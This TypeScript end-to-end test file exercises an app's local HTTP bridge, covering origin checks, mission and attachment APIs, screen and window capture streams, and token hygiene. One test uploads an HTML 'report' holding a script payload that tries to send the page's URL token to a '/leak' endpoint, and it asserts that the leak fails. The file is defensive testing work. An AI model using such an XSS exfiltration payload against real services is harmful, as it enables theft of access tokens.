/** A page in another browser drives the app through the bridge, and watches its panes and its screen. */
import { spawn } from 'node:child_process';
import { copyFileSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import path from 'node:path';
import { expect, onTestFinished, test, vi } from 'vitest';
import { openDisplayCapture } from '../../src/runtime/displayCapture.ts';
import { openWorkspace, prepareProject, startedIn } from '../support/agentsAtWork.ts';
import { freePort, openCompanion } from '../support/companion.ts';
import { openDisplay } from '../support/display.ts';
import { newShell, open, run } from '../support/shells.ts';
import { lacks } from '../support/systemPackages.ts';
import { until } from '../support/window.ts';

const token = 'the-full-token';

/** Leaves a card with a picture. */
const maestro = (folder: string) => [
  [
    { await: 'known' },
    {
      mcp: 'board_columns_set',
      args: { missionId: '$id', columns: ['Backlog', 'Done'] },
      save: { column: 'columns.0.columnId' },
    },
    {
      mcp: 'board_card_create',
      args: { missionId: '$id', columnId: '$column', type: 'task', title: 'Greeting' },
      save: { card: 'cardId' },
    },
    { mcp: 'board_card_attach', args: { cardId: '$card', path: `${folder}/shot.png` } },
    { say: 'Planned.' },
  ],
  [{ say: 'Teal it is.' }],
];

test.skipIf(lacks('realKeys'))('a companion starts a mission, follows it and watches', async () => {
  const [companion, display, port] = await Promise.all([openCompanion(), openDisplay(), freePort()]);
  onTestFinished(companion.close);
  onTestFinished(display.close);
  const { folder, project, mark, save, env } = prepareProject();
  const bridge = `http://127.0.0.1:${port}`;
  const app = await open({
    folder,
    args: [],
    env: {
      ...env,
      ...display.env,
      EVU_BRIDGE: '1',
      EVU_BRIDGE_PORT: `${port}`,
      EVU_BRIDGE_TOKEN: token,
      EVU_BRIDGE_ORIGINS: companion.origin,
    },
  });
  await openWorkspace(app, project);
  await run(app, await newShell(app), 'echo "$EVU_BRIDGE$EVU_BRIDGE_TOKEN-$((6*7))"', /(1-42)/);

  const stranger = await companion.openTab(companion.otherOrigin, { bridge, token });
  await expect(stranger.evaluate(`api('GET', '/api/health')`)).rejects.toThrow('Failed to fetch');
  const page = await companion.openTab(companion.origin, { bridge, token });
  const api = (...call: unknown[]) => page.evaluate(`api(...${JSON.stringify(call)})`);
  const sees = (expression: string) => until(expression, () => page.evaluate(expression));
  await page.evaluate(`follow('hello', 'mission:message', 'evidence:added', 'fs:changed')`);
  await sees('heard.length > 0');

  const { workspace } = await api('POST', '/api/workspaces', { path: project, name: 'The shop' });
  await app.sees('The shop');
  await api('PUT', '/api/fs/file', { path: 'notes.md', content: 'Hello' });
  await sees(`heard.some(({ paths }) => paths?.includes('notes.md'))`);

  copyFileSync('dist/ui/icon.png', `${folder}/shot.png`);
  writeFileSync(env.FAKE_CLI_SCRIPT, JSON.stringify({ maestro: maestro(folder) }));
  const data = readFileSync(`${folder}/shot.png`, 'base64');
  const { attachment } = await api('POST', '/api/attachments', { name: 'tela — 1.png', mime: 'image/png', data });
  const brief = { brief: 'Greet the customers', squadId: 'app-factory', attachmentIds: [attachment.id] };
  const { mission } = await api('POST', '/api/missions', brief);
  save('id', mission.id);
  mark('known');
  await app.click('Greet the customers');
  await sees(`heard.some(({ message }) => message?.text === 'Planned.')`);
  await api('POST', `/api/missions/${mission.id}/messages`, { text: 'Make it teal' });
  await sees(`heard.some(({ message }) => message?.text === 'Teal it is.')`);
  await api('POST', `/api/missions/${mission.id}/control`, { action: 'pause' });
  await app.waitFor('/paused/i.test(document.body.innerText)');
  const { entries } = await api('GET', `/api/missions/${mission.id}/audit`);
  expect(entries.filter(({ kind }: { kind: string }) => kind === 'evidence')).toHaveLength(1);

  const [shot] = await page.evaluate(`heard.flatMap(({ attachment }) => attachment?.url ?? [])`);
  for (const url of [shot, `/api/attachments/${attachment.id}`]) await page.evaluate(`void show('${url}')`);
  await sees('[...document.images].every(({ naturalWidth }) => naturalWidth > 0)');

  const leak = `${companion.origin}/leak`;
  const thief = btoa(
    `<img src="${leak}"><script>document.write('<img src="${leak}' + location.search + '">')</script>`,
  );
  const report = await api('POST', '/api/attachments', { name: 'report.html', mime: 'text/html', data: thief });
  await companion.openTab(`${bridge}/api/attachments/${report.attachment.id}?token=${token}`);
  await page.send('Page.bringToFront');
  expect(companion.asked.filter((asked) => asked.startsWith('/leak'))).toEqual(['/leak undefined']);

  const request = JSON.stringify({ workspaceId: workspace.id, adapter: 'browser' });
  const { id: paneId } = await app.evaluate(`evu.pane.create(${request})`);
  await app.evaluate(`evu.browser.navigate('${paneId}', '${companion.origin}')`);
  await page.evaluate(`void (pane = show('/api/stream/pane:${paneId}.mjpeg?width=320'))`);
  await page.evaluate(`void (desktop = show('/api/stream/screen:0:0.mjpeg?width=800'))`);
  await page.evaluate(`void (desktop.onerror = () => (desktop.src += '&again'))`); // a busy machine may miss the capture's limits
  await sees('pane.naturalWidth === 320 && desktop.naturalWidth === 800 && desktop.naturalHeight === 500');

  const capturing = () => startedIn(folder).filter(({ command }) => command.includes('evu-capture-'));
  expect(capturing()).not.toEqual([]);
  await page.send('Page.close');
  await until('the end of the capture', () => capturing().length === 0);
  expect(app.log).not.toContain(token);
});

test.skipIf(lacks('windows'))(
  'of two windows with one title the wrong one is never shown, and a closed one ends',
  async () => {
    const display = await openDisplay();
    onTestFinished(display.close);
    const temporary = mkdtempSync(path.join(tmpdir(), 'evu-c-'));
    onTestFinished(() => rmSync(temporary, { recursive: true, force: true }));
    vi.stubEnv('DISPLAY', display.env.DISPLAY).stubEnv('HOME', temporary);
    onTestFinished(() => void vi.unstubAllEnvs());

    const clients = () => display.run('xprop', '-root', '_NET_CLIENT_LIST');
    await until('the window manager', async () => (await clients()).includes('WINDOW'));
    const widths = new Map<string, number>();
    for (const width of [300, 500]) {
      spawn('xmessage', ['-title', 'Notes', '-geometry', `${width}x200`, 'Hello'], { stdio: 'ignore' }); // it ends with the screen
      const managed = () =>
        display.run('xprop', '-root', '_NET_CLIENT_LIST').then((list) => list.match(/0x\w+/g) ?? []);
      const id = await until('the window', async () =>
        (await managed()).map(Number).find((one) => !widths.has(`${one}`)),
      );
      widths.set(`${id}`, width);
    }

    const tries = [...widths].map(async ([id, width]) => {
      const capture = await openDisplayCapture({ kind: 'window', id, title: 'Notes' });
      onTestFinished(() => capture.close());
      expect((await capture.grab({ quality: 60 }))?.width).toBe(width);
      return { id, capture };
    });
    const { id, capture } = await Promise.any(tries);
    await expect(Promise.all(tries)).rejects.toThrow('another window has its title');
    await display.xdotool('windowkill', id);
    await until('the end of its frames', async () => !(await capture.grab({ quality: 60 })));
  },
);
